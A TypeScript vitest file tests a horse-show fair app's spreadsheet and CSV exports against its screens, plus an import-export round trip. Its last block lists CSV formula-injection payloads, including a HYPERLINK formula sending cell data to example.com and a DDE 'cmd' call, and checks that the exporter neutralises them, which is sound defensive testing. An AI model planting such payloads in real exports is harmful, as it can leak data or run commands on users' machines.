// Exports read back with the same spreadsheet library: the numbers the app's screens show for the same
// competition, fair, gait and horses; and the round trip of a fair's data, import → export → import.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { OPERATOR_KEY_HEADER } from '../src/auth/operator.js';
import { awardCompetition } from '../src/live/award.js';
import { importFair } from '../src/show/import.js';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { readCsvFolder, readXlsx, writeCsv, type Cell } from '../src/show/sheets.js';
import { parse } from 'csv-parse/sync';
import { edited, fairSheets } from './fair-sheets.js';
import { addJudgments, addPlayers, tokenFor, type TestCompetition } from './fixtures.js';
import { call, createTestServer, type TestServer } from './helpers.js';

let server: TestServer;
let id_feria: number;
let competition: TestCompetition;
let gait: string;
let users: number[];
/**
 * Two competitions of six entries each. The figures expected further down follow from this: 12
 * entries in the copied fair, and one competition left pending once the other is awarded.
 */
const sheets = fairSheets({ gaits: 2, competitions: 2, perCompetition: 6 });

beforeAll(async () => {
  server = await createTestServer();
  const db = server.database.db;
  const imported = await importFair(db, sheets);
  // Fails the setup with the importer's own errors, and lets TypeScript know that done exists from
  // here on.
  if (!imported.ok) throw new Error(JSON.stringify(imported.errores));
  id_feria = imported.done.id_feria;
  // Picks the earliest competition by day and hour as the one to judge and award. The second stays
  // untouched at estado 0, which the refusal of placings not yet awarded relies on.
  const first = await db
    .selectFrom('competitions')
    .select(['id', 'nombre', 'andar'])
    .where('id_feria', '=', id_feria)
    .orderBy('fecha')
    .orderBy('hora')
    .executeTakeFirstOrThrow();
  gait = first.andar;
  const entries = await db.selectFrom('entries').select(['numero', 'id_ejemplar']).where('id_competencia', '=', first.id).execute();
  // Puts the imported competition in the shape the fixtures expect, with a map from the number a
  // horse wears (101 to 106) to its id, so that placings can be written as numbers.
  competition = { id: first.id, id_feria, nombre: first.nombre, horse: new Map(entries.map((e) => [e.numero, e.id_ejemplar])) };
  // The players differ in what they lack: one has no country and no breeder, another no country,
  // so the exports also meet blank cells.
  users = await addPlayers(db, [
    { nombres: 'Ana Ruiz', pais: 'CO', criadero: 'La Loma' },
    { nombres: 'Beto Paz' },
    { nombres: 'Carla Díaz', criadero: 'El Río' },
  ]);
  // The ids come back in the order given, and the grades below use the first two. The three
  // placings differ, the last being the first one reversed.
  const judgments = await addJudgments(db, competition, [
    { user: users[0], placing: [101, 102, 103, 104, 105, 106], received_at: '2027-05-01T10:00:00.000Z' },
    { user: users[1], placing: [102, 101, 103, 104, 106, 105], received_at: '2027-05-01T10:00:01.000Z' },
    { user: users[2], placing: [106, 105, 104, 103, 102, 101], received_at: '2027-05-01T10:00:02.000Z' },
  ]);
  // Detailed grades of two players, for the statistics.
  const grade = (id_juicio: number, numero: number, posicion: number, pt: [number, number, number]) => ({
    id_juicio,
    id_ejemplar: competition.horse.get(numero)!,
    posicion,
    andar: gait,
    nombre: null,
    pt_mov: pt[0],
    pt_adi: pt[1],
    pt_fen: pt[2],
    pr_mov: '0',
    pr_adi: '0',
    pr_fen: '0',
  });
  // Two players grade horses 101 and 102, and the third grades none. For 101 the averages are (9 +
  // 8) / 2 = 8.5, (8 + 8) / 2 = 8 and (7 + 8) / 2 = 7.5, a total of 24, which the statistics test
  // expects.
  await db
    .insertInto('judgment_details')
    .values([
      grade(judgments[0], 101, 1, [9, 8, 7]),
      grade(judgments[0], 102, 2, [6, 6, 6]),
      grade(judgments[1], 101, 2, [8, 8, 8]),
      grade(judgments[1], 102, 1, [7, 5, 4]),
    ])
    .execute();
  await db.updateTable('competitions').set({ estado: 2 }).where('id', '=', competition.id).execute();
  // The judges put 104 ahead of 103, so their column in the export cannot pass for a plain list of
  // numbers in order.
  await awardCompetition(db, competition.id, [101, 102, 104, 103, 105, 106]);
});
afterAll(() => server.close());

/**
 * Goes through the server directly because the answer is a file, whose headers and raw bytes the
 * tests need. The body is given as the assertion's message, so a refusal shows its reason.
 */
const exported = async (body: Record<string, unknown>) => {
  const response = await server.app.inject({
    method: 'POST',
    url: '/operador/export',
    headers: { 'content-type': 'application/json', [OPERATOR_KEY_HEADER]: server.secrets.operatorKey },
    payload: JSON.stringify(body),
  });
  expect(response.statusCode, response.body).toBe(200);
  return response;
};
/**
 * Reads rawPayload and not body: an xlsx file is a zip archive, and decoding its bytes as text
 * would damage it.
 */
const xlsx = async (body: Record<string, unknown>) => readXlsx((await exported(body)).rawPayload);
const rowsOf = async (body: Record<string, unknown>) => (await xlsx(body))[0].rows;

describe('results', () => {
  it("a competition's judgments: each player's place, points and placing by horse numbers, as the awards dialog shows them", async () => {
    const rows = await rowsOf({ tipo: 'juicios', id: competition.id });
    expect(rows[0]).toEqual(['Lugar', 'Jugador', 'País', 'Criadero', 'Puntos', ...[1, 2, 3, 4, 5, 6].map((k) => `Puesto ${k} (número)`), 'Recibido']);
    expect(rows).toHaveLength(4);
    // Checks two things at once: the row found by the player's name has the dialog's place and
    // points, and row k + 1 carries place k + 1, so the sheet is sorted by place with no gaps. The
    // two slices pick columns 0 and 4, Lugar and Puntos.
    for (const [k, user] of users.entries()) {
      const dialog = (await call(server.app, 'brivak-getInfoGanadorApp', { id_usuario: user, id_competencia: competition.id }, tokenFor(server, user))).body;
      const row = rows.find((r) => r[1] === dialog.jugador.nombres)!;
      expect(row.slice(0, 1).concat(row.slice(4, 5))).toEqual([dialog.jugador.lugar, dialog.jugador.puntos]);
      expect(rows[k + 1][0]).toBe(k + 1);
    }
    // Columns 2 to 10, from country to sixth place. The stored code CO appears as the country's
    // name, and the places show horse numbers, not ids.
    expect(rows.find((r) => r[1] === 'Ana Ruiz')!.slice(2, 11)).toEqual(['Colombia', 'La Loma', expect.any(Number), 101, 102, 103, 104, 105, 106]);
  });

  it("the judges' and the crowd's placings, place by place", async () => {
    const rows = await rowsOf({ tipo: 'posiciones', id: competition.id });
    const dialog = (await call(server.app, 'brivak-getInfoGanadorApp', { id_usuario: users[0], id_competencia: competition.id }, tokenFor(server, users[0])))
      .body;
    expect(rows[0]).toEqual(['Puesto', 'Jueces: número', 'Jueces: ejemplar', 'General: número', 'General: ejemplar']);
    expect(rows.slice(1).map((r) => r[0])).toEqual([1, 2, 3, 4, 5, 6]);
    expect(rows.slice(1).map((r) => r[1])).toEqual([101, 102, 104, 103, 105, 106]);
    expect(rows.slice(1).map((r) => r[2])).toEqual([1, 2, 3, 4, 5, 6].map((k) => dialog.juicios.jueces[`p${k}Nombre`]));
    expect(rows.slice(1).map((r) => r[4])).toEqual([1, 2, 3, 4, 5, 6].map((k) => dialog.juicios.general[`p${k}Nombre`]));
  });

  it.each<[string, Record<string, unknown>, Record<string, unknown>, string]>([
    ["the fair's ranking", {}, {}, 'brivak-getRankingsApp'],
    ["a gait's ranking", { andar: 'gait' }, { andar: 'gait' }, 'brivak-getRankingsAndarApp'],
  ])('%s, as the rankings screen lists it', async (_, exportExtra, methodExtra, method) => {
    const withGait = (o: Record<string, unknown>) => (o.andar ? { ...o, andar: gait } : o);
    const rows = await rowsOf({ tipo: 'ranking', id: id_feria, ...withGait(exportExtra) });
    const answer = (await call(server.app, method, { id_feria, initFrom: 0, ...withGait(methodExtra) }, tokenFor(server, 1))).body;
    const screen = (answer.general ?? answer.rankings) as { nombres: string; criadero: string; total_puntos: number }[];
    // An empty text cell reads back as an empty cell.
    expect(rows).toEqual([['Lugar', 'Jugador', 'Criadero', 'Puntos'], ...screen.map((r, k) => [k + 1, r.nombres, r.criadero || null, r.total_puntos])]);
    expect(screen).toHaveLength(3);
  });

  it("the horses' statistics, with the one decimal the statistics screen shows", async () => {
    const rows = await rowsOf({ tipo: 'estadisticas', andar: gait });
    const screen = (await call(server.app, 'brivak-getDataEstadisticasEjemplares', { andar: gait, initFrom: 0 }, tokenFor(server, 1))).body.ejemplares as {
      nombre: string;
      no_competencias: number;
      pr_mov: number;
      pr_adi: number;
      pr_fen: number;
    }[];
    // toFixed gives text, so it is turned back into a number to match a numeric cell. The total is
    // rounded from the sum of the full averages, not from averages already rounded.
    const one = (n: number) => Number(n.toFixed(1));
    expect(rows.slice(1)).toEqual(
      screen.map((h) => [h.nombre, h.no_competencias, one(h.pr_mov), one(h.pr_adi), one(h.pr_fen), one(h.pr_mov + h.pr_adi + h.pr_fen)]),
    );
    // Pins the figures themselves, so the export and the screen cannot agree on a wrong average.
    // The name comes from the first data row of the imported horses sheet, under its headings.
    expect(rows[1]).toEqual([sheets[3].rows[1][0], 1, 8.5, 8, 7.5, 24]);
  });

  it('as CSV, with the same columns and numbers, readable with its accents', async () => {
    const response = await exported({ tipo: 'ranking', id: id_feria, formato: 'csv' });
    expect(response.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(response.headers['content-disposition']).toBe(`attachment; filename="ranking-feria-${id_feria}.csv"`);
    // The bom option drops a byte order mark at the start; left in, it would stick to the first
    // heading and 'Lugar' would no longer match.
    const csv: string[][] = parse(response.body, { bom: true });
    const sheet = await rowsOf({ tipo: 'ranking', id: id_feria });
    // A CSV holds nothing but text, so the sheet's numbers are turned into strings and its blank
    // cells into empty ones before comparing.
    expect(csv).toEqual(sheet.map((row) => row.map((cell: Cell) => String(cell ?? ''))));
    expect(csv.flat()).toContain('Carla Díaz');
  });

  // A function, because the competition exists only after beforeAll. It finds the one that was
  // neither judged nor awarded.
  const pending = async () =>
    (await server.database.db.selectFrom('competitions').select('id').where('id_feria', '=', id_feria).where('estado', '=', 0).executeTakeFirstOrThrow()).id;
  it.each<[string, () => Record<string, unknown> | Promise<Record<string, unknown>>, number, RegExp]>([
    ['a competition that does not exist', () => ({ tipo: 'juicios', id: 999_999 }), 404, /no existe/],
    ['placings of a competition not awarded', async () => ({ tipo: 'posiciones', id: await pending() }), 400, /aún no fue premiada/],
    ['statistics without their gait', () => ({ tipo: 'estadisticas' }), 400, /Indica el andar/],
    ['a CSV of several sheets without the sheet', () => ({ tipo: 'feria', id: id_feria, formato: 'csv' }), 400, /una sola hoja/],
  ])('refuses %s', async (_, body, status, message) => {
    // Sent directly because the helper above insists on a 200. The body is awaited first, since
    // one case has to query the database for its id.
    const response = await server.app.inject({
      method: 'POST',
      url: '/operador/export',
      headers: { 'content-type': 'application/json', [OPERATOR_KEY_HEADER]: server.secrets.operatorKey },
      payload: JSON.stringify(await body()),
    });
    expect(response.statusCode).toBe(status);
    expect(response.json().message).toMatch(message);
  });
});

describe('the round trip', () => {
  it("a fair's data exported in the import's form and imported again changes nothing; as a new fair it is the same fair", async () => {
    const data = await xlsx({ tipo: 'feria', id: id_feria });
    expect(data.map((s) => s.name)).toEqual(['Feria', 'Andares', 'Competencias', 'Ejemplares', 'Inscripciones']);
    const again = await importFair(server.database.db, data);
    // Rows equal to what is stored count as neither created nor updated, and the fair keeps its
    // id, so importing an unchanged export has no effect.
    expect(again).toMatchObject({
      ok: true,
      done: {
        id_feria,
        creados: { ferias: 0, competencias: 0, ejemplares: 0, inscripciones: 0 },
        actualizados: { ferias: 0, andares: 0, competencias: 0, ejemplares: 0, inscripciones: 0 },
      },
    });
    // The same data under another name: a fair of its own with the same competitions and entries, the horses found again.
    data[0].rows[1][0] = 'Feria copiada';
    const copy = await importFair(server.database.db, data);
    // Only the fair's name was altered, yet that makes a new fair with 2 competitions and 2 × 6 =
    // 12 entries. No horse is created, because the existing ones are recognised.
    expect(copy).toMatchObject({ ok: true, done: { creados: { ferias: 1, competencias: 2, ejemplares: 0, inscripciones: 12 } } });
    const reexported = await xlsx({ tipo: 'feria', id: copy.ok ? copy.done.id_feria : 0 });
    // The first sheet is left out since it holds the fair's own data, exported under the new name.
    // The other four must match cell by cell.
    expect(reexported.slice(1)).toEqual(data.slice(1));
  });
});

describe('CSV cells that a spreadsheet program would run as formulas', () => {
  const HOSTILE = ['=HYPERLINK("http://example.com/?"&A2,"Premio")', "=cmd|' /C calc'!A0", '+1+1', '@SUM(1+1)', '-2+3'];

  it.each<[string, Cell, string]>([
    ...HOSTILE.map((text): [string, Cell, string] => [text, text, `"'${text.replaceAll('"', '""')}"`]),
    ['a tab first', '\tcalc', `"'\tcalc"`],
    ['a carriage return first', '\r=1+1', `"'\r=1+1"`],
    ['a number', 42, '42'],
    ['a negative number', -5.5, '-5.5'],
    ['a plain name', 'Ana Ruiz', 'Ana Ruiz'],
    ['a sign inside the text', 'Tormenta =1', 'Tormenta =1'],
  ])('%s', (_, cell, field) => {
    expect(writeCsv({ name: 'Hoja', rows: [[cell]] })).toBe(`\ufeff${field}\r\n`);
  });

  it("a fair's horses named so, exported as CSV: each name neutralised, numbers as they were, and read back as the names they are", async () => {
    const hostile = edited(fairSheets({ competitions: 1, perCompetition: HOSTILE.length }), (s) =>
      HOSTILE.forEach((text, k) => {
        s.Ejemplares[k + 1][2] = text;
        s.Inscripciones[k + 1][2] = s.Ejemplares[k + 1][0] = `${text} ${k}`;
      }),
    );
    const imported = await importFair(server.database.db, hostile);
    if (!imported.ok) throw new Error(JSON.stringify(imported.errores));
    const exported = async (hoja: string) =>
      (
        await server.app.inject({
          method: 'POST',
          url: '/operador/export',
          headers: { 'content-type': 'application/json', [OPERATOR_KEY_HEADER]: server.secrets.operatorKey },
          payload: JSON.stringify({ tipo: 'feria', id: imported.done.id_feria, formato: 'csv', hoja }),
        })
      ).body;
    const horses: string[][] = parse(await exported('Ejemplares'), { bom: true });
    const byName = (a: string[], b: string[]) => a[0].localeCompare(b[0]);
    expect(
      horses
        .slice(1)
        .map((row) => row.slice(0, 3))
        .sort(byName),
    ).toEqual(HOSTILE.map((text, k) => [`'${text} ${k}`, String(hostile[3].rows[k + 1][1] ?? ''), `'${text}`]).sort(byName));
    const entries: string[][] = parse(await exported('Inscripciones'), { bom: true });
    expect(entries.slice(1).map((row) => row[1])).toEqual(HOSTILE.map((_, k) => String(101 + k)));

    const folder = mkdtempSync(join(tmpdir(), 'brivak-csv-'));
    try {
      for (const hoja of ['Feria', 'Andares', 'Competencias', 'Ejemplares', 'Inscripciones']) writeFileSync(join(folder, `${hoja}.csv`), await exported(hoja));
      const again = await importFair(server.database.db, await readCsvFolder(folder));
      expect(again).toMatchObject({ ok: true, done: { id_feria: imported.done.id_feria, creados: { ejemplares: 0 }, actualizados: { ejemplares: 0 } } });
    } finally {
      rmSync(folder, { recursive: true, force: true });
    }
  });
});
